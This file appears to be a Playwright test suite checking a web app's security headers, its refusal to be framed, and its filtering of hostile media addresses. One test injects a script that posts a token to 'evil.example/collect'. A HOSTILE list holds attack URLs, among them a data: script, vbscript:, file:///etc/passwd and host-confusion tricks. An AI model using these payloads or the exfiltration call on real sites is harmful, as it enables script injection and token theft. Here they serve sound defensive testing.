import { createServer } from 'node:http';
import type { AddressInfo } from 'node:net';
import { sessionRecord, signedInStudent } from './support/api';
import { seedStore } from './support/storage';
import { Page, expect, test } from './support/test';

test.describe('the page under its policy', () => {
  test('is served with a strict policy and the security headers', async ({ request }) => {
    for (const path of ['/', '/workout-day/2']) {
      const headers = (await request.get(path, { headers: { accept: 'text/html' } })).headers();
      const policy = Object.fromEntries(
        headers['content-security-policy']!.split('; ').map((directive) => {
          const [name, ...values] = directive.split(' ');
          return [name, values];
        }),
      );
      expect(policy['script-src']![0]).toBe("'self'");
      expect(policy['script-src']!.filter((value) => value.startsWith("'sha256-"))).not.toEqual([]);
      expect(policy['script-src']).not.toContain("'unsafe-inline'");
      expect(policy['object-src']).toEqual(["'none'"]);
      expect(policy['base-uri']).toEqual(["'self'"]);
      expect(policy['frame-ancestors']).toEqual(["'none'"]);
      expect(policy['frame-src']).toEqual(['https://www.youtube-nocookie.com']);
      expect(headers['x-frame-options']).toBe('DENY');
      expect(headers['referrer-policy']).toBe('no-referrer');
      expect(headers['cross-origin-opener-policy']).toBe('same-origin');
      expect(headers['cross-origin-resource-policy']).toBe('same-origin');
      expect(policy['report-uri']).toEqual(['/csp-reports']);
      for (const name of ['img-src', 'media-src', 'connect-src']) {
        expect(policy[name]).toContain('https:');
        expect(policy[name]).not.toContain('http:');
      }
      expect(headers['permissions-policy']).toContain('microphone=()');
    }
  });

  test('refuses a script that got in, and its call home with the token', async ({
    page,
    policyViolations,
  }) => {
    await page.goto('/');
    await expect(page.locator('app-root')).toBeAttached();
    const outcome = await page.evaluate(async () => {
      const script = document.createElement('script');
      script.textContent = 'window.__ran = true';
      document.body.appendChild(script);
      // Streams need any https host, so only a plain-http call home is refused by the policy.
      const sent = await fetch('http://evil.example/collect', { method: 'POST', body: 'token' })
        .then(() => 'sent')
        .catch(() => 'refused');
      return { ran: (window as { __ran?: boolean }).__ran ?? false, sent };
    });
    expect(outcome).toEqual({ ran: false, sent: 'refused' });
    await expect
      .poll(() => policyViolations.map((violation) => violation.directive).sort())
      .toEqual(['connect-src', 'script-src-elem']);
    policyViolations.length = 0;
  });

  test('cannot be framed by another site', async ({ page, baseURL }) => {
    // A real server on another origin: the browser lets no stubbed (public) page frame a local one.
    const framer = createServer((_request, response) => {
      response.setHeader('Content-Type', 'text/html');
      response.end(`<title>fora</title><iframe src="${baseURL}/preferences/menu"></iframe>`);
    });
    await new Promise<void>((listening) => framer.listen(0, '127.0.0.1', listening));
    try {
      const framed = page.waitForResponse((response) =>
        response.url().endsWith('/preferences/menu'),
      );
      await page.goto(`http://127.0.0.1:${(framer.address() as AddressInfo).port}/`);
      expect((await framed).headers()['x-frame-options']).toBe('DENY');
      const frame = page.frames().find((candidate) => candidate !== page.mainFrame())!;
      await expect(frame.locator('app-root')).toHaveCount(0);
    } finally {
      framer.close();
    }
  });
});

/**
 * Positions matter: the test below uses 0 and 6 for the viewer and 3 to 5 for the system
 * parameters. In entry 6 `app` is a user name and the host is what follows the @. Browsers read
 * the last two as addresses of another host, the backslash counting as a slash.
 */
const HOSTILE = [
  'data:text/html,<script>parent.__ran = 1</script>',
  'vbscript:msgbox(1)',
  'blob:https://evil.example/0c1f',
  'file:///etc/passwd',
  'intent://scan/#Intent;scheme=zxing;end',
  'ws://evil.example/x',
  'https://app@evil.example/p.jpg',
  '//evil.example/x',
  '/\\evil.example/x',
];
/**
 * Parts of the addresses rather than whole ones, so a match survives wrapping in `url("...")`.
 * Each entry of HOSTILE contains at least one marker; a new entry needs one too, or it would go
 * unnoticed.
 */
const MARKERS = ['evil.example', 'vbscript:', 'data:text', 'file:', 'intent:', 'ws:'];

/** Every address a picture, a background, a poster or a player of the page was given. */
function shownAddresses(page: Page): Promise<string[]> {
  return page.evaluate(() => {
    const found: string[] = [];
    // `querySelectorAll` stops at shadow roots, so the visit calls itself for each open one it
    // meets.
    const visit = (root: Document | ShadowRoot) => {
      for (const element of Array.from(root.querySelectorAll('*'))) {
        for (const name of ['src', 'poster']) {
          // The attribute as written, not the resolved address, so `//evil.example/x` is found in
          // the form it was given. Iframes are covered too, since the walk takes every element.
          const value = element.getAttribute(name);
          if (value) found.push(value);
        }
        const background = (element as HTMLElement).style?.backgroundImage;
        if (background) found.push(background);
        if (element.shadowRoot) visit(element.shadowRoot);
      }
    };
    visit(document);
    return found;
  });
}

test('hostile picture and video addresses reach no picture, background, poster or player', async ({
  page,
  request,
}) => {
  await seedStore(page, { user: sessionRecord(await signedInStudent(request)) });
  const video = (n: number) => `https://app@evil.example/v${n}.mp4`;
  const programs = HOSTILE.map((thumbnail_url, n) => ({
    id: n + 1,
    name: `Programa ${n + 1}`,
    parent_id: null,
    thumbnail_url,
  }));
  const answers: Record<string, unknown> = {
    '**/api/v2/programs': programs,
    '**/api/v1/combos': [
      {
        id: 3,
        programs: [{ id: 1 }],
        video_program_url: video(0),
        thumbnail_program_url: HOSTILE[0],
      },
    ],
    '**/api/v1/programs/1': {
      ...programs[0],
      exercises: HOSTILE.map((thumbnail_url, n) => ({
        description: `Atividade ${n + 1}`,
        video_url: video(n),
        video_playlist: HOSTILE[n],
        thumbnail_url,
      })),
    },
  };
  for (const [url, json] of Object.entries(answers)) {
    await page.route(url, (route) => route.fulfill({ json }));
  }
  // Three fallback pictures get entries 3, 4 and 5, which puts the `file:`, `intent:` and `ws:`
  // addresses to use.
  await page.route('**/api/v1/system_parameters', (route) =>
    route.fulfill({
      json: Object.fromEntries(
        ['thumbnail_menu_url', 'thumbnail_program_url', 'thumbnail_workout_url'].map(
          (member, n) => [member, HOSTILE[n + 3]],
        ),
      ),
    }),
  );

  const hostileShown = async () =>
    (await shownAddresses(page)).filter((shown) =>
      MARKERS.some((marker) => shown.includes(marker)),
    );
  await page.goto('/home');
  // Waiting for nine covers proves the stubbed programs were rendered; without it an empty result
  // could just mean an empty page.
  await expect(page.locator('app-home app-tutorial-cover')).toHaveCount(HOSTILE.length);
  await expect(page.locator('app-home app-video-player button')).toBeVisible();
  expect(await hostileShown()).toEqual([]);

  await page.goto('/tutorial/1');
  const activities = page.locator('app-tutorial .activity');
  await expect(activities).toHaveCount(HOSTILE.length);
  // One activity with a `data:` playlist and one with an `https:` address carrying a user name.
  for (const n of [0, 6]) {
    await activities.nth(n).click();
    await expect(page.locator('app-video-modal')).toBeVisible();
    // Past the viewer's start delay: whatever it would play has been handed over by now.
    await page.waitForTimeout(800);
    expect(await hostileShown()).toEqual([]);
    await page.locator('app-video-modal').getByRole('button', { name: 'Voltar' }).click();
    await expect(page.locator('app-video-modal')).toHaveCount(0);
  }

  await page.goto('/menu');
  await expect(page.locator('app-menu h1, app-menu h2').first()).toBeVisible();
  expect(await hostileShown()).toEqual([]);
  expect(await page.evaluate(() => (window as { __ran?: number }).__ran)).toBeUndefined();
});
